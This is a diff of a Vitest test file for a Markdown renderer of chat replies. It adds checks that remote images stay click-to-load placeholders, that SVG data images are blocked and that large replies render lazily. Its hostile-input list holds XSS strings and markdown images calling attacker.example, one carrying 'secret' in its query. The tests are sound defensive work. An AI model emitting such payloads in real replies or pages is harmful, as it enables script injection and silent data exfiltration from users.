@@ -3,7 +3,7 @@ import { ThemeProvider } from '@mui/material/styles';
 import { act } from 'react';
 import { createRoot } from 'react-dom/client';
 import { renderToStaticMarkup } from 'react-dom/server';
-import { beforeAll, describe, expect, it } from 'vitest';
+import { beforeAll, describe, expect, it, onTestFinished, vi } from 'vitest';
 import { AppTheme } from '../../../theme/app-theme.ts';
 import { schemeFromSeed } from '../../../theme/color-scheme.ts';
 import { messageMarkdown } from './markdown-parser.ts';
@@ -62,6 +62,9 @@ const hostileReplies = [
   '- [ ] <img src=x onerror=alert(1)>',
   'javascript:alert(1)',
   '$\\href{javascript:alert(1)}{x}$',
+  // A web image would be fetched with whatever its address carries.
+  '![x](https://attacker.example/p?q=secret)',
+  '![x](//attacker.example/p.png)',
 ];
 
 /** Every element the render produced, apart from the component library's own style sheets. */
@@ -98,10 +101,74 @@ describe('Markdown rendering of hostile replies', () => {
   });
 });
 
+describe('images in a reply', () => {
+  it('shows a web image as a placeholder naming its host, and loads it when asked', () => {
+    const host = document.createElement('div');
+    const root = createRoot(host);
+    act(() => root.render(view('See ![chart](https://img.example.org/c.png "t")', false)));
+    expect(host.querySelector('img')).toBeNull();
+    expect(host.querySelector('.remote-image')?.textContent).toContain(
+      'Image from img.example.org · chart',
+    );
+    const load = [...host.querySelectorAll('button')].find((b) => b.textContent === 'Load image');
+    act(() => load!.click());
+    expect(host.querySelector('img')?.getAttribute('src')).toBe('https://img.example.org/c.png');
+    act(() => root.unmount());
+  });
+
+  it('shows image data carried in the text at once, but never SVG', () => {
+    const png = 'data:image/png;base64,iVBORw0KGgoAAAANSUhEUg==';
+    expect(render(`![dot](${png})`)).toContain(`<img src="${png}" alt="dot"/>`);
+    expect(render('![x](data:image/svg+xml;base64,PHN2Zz4=)')).not.toContain('<img');
+    expect(render(`[link](${png})`)).not.toContain('href');
+  });
+});
+
+describe('a large reply', () => {
+  it('shows as plain text past the limit, and as Markdown section by section when asked', async () => {
+    const block = `Some **bold** text.\n${'more words here '.repeat(20)}\n\n`;
+    const source = block.repeat(Math.ceil(120_000 / block.length));
+    // Every section reports that it has come near the view, one observation at a time.
+    class NearObserver {
+      constructor(private readonly callback: IntersectionObserverCallback) {}
+      observe(target: Element) {
+        setTimeout(() =>
+          this.callback(
+            [{ target, isIntersecting: true } as unknown as IntersectionObserverEntry],
+            this as unknown as IntersectionObserver,
+          ),
+        );
+      }
+      disconnect() {}
+    }
+    vi.stubGlobal('IntersectionObserver', NearObserver);
+    onTestFinished(() => void vi.unstubAllGlobals());
+    const host = document.createElement('div');
+    const root = createRoot(host);
+    act(() => root.render(view(source, false)));
+    expect(host.querySelector('.large-notice')?.textContent).toContain(
+      `This reply is large (${Math.round(source.length / 1000)} KB)`,
+    );
+    expect(host.querySelector('strong')).toBeNull();
+    expect([...host.querySelectorAll('.plain-piece')].map((p) => p.textContent).join('')).toBe(
+      source,
+    );
+    const button = [...host.querySelectorAll('button')].find(
+      (b) => b.textContent === 'Render as Markdown',
+    );
+    act(() => button!.click());
+    for (let wait = 0; wait < 200 && host.querySelector('.plain-piece'); wait++)
+      await act(() => new Promise((resolve) => setTimeout(resolve, 10)));
+    expect(host.querySelector('.plain-piece')).toBeNull();
+    expect(host.querySelectorAll('strong').length).toBe(source.split('**bold**').length - 1);
+    act(() => root.unmount());
+  });
+});
+
 describe('GitHub extensions', () => {
   it('renders tables with alignment, strikethrough and task lists', () => {
     const html = render('| a | b |\n|:-|-:|\n| 1 | 2 |\n\n~~gone~~\n\n- [x] done\n- [ ] open');
-    expect(html).toContain('<table>');
+    expect(html).toContain('<table tabindex="0">');
     expect(html).toContain('style="text-align:right"');
     expect(html).toContain('<s>gone</s>');
     expect(html).toMatch(/<input type="checkbox"[^>]* checked=""\/>\s*done/);
@@ -113,7 +180,7 @@ describe('GitHub extensions', () => {
     expect(html).toContain('data-code-theme=');
     expect(html).toContain('PYTHON');
     expect(html.match(/data-code-theme=/g)).toHaveLength(1);
-    expect(html).toContain('<pre><code>plain\n</code></pre>');
+    expect(html).toContain('<pre tabindex="0"><code>plain\n</code></pre>');
     expect(html).toContain('<code>inline</code>');
   });
 
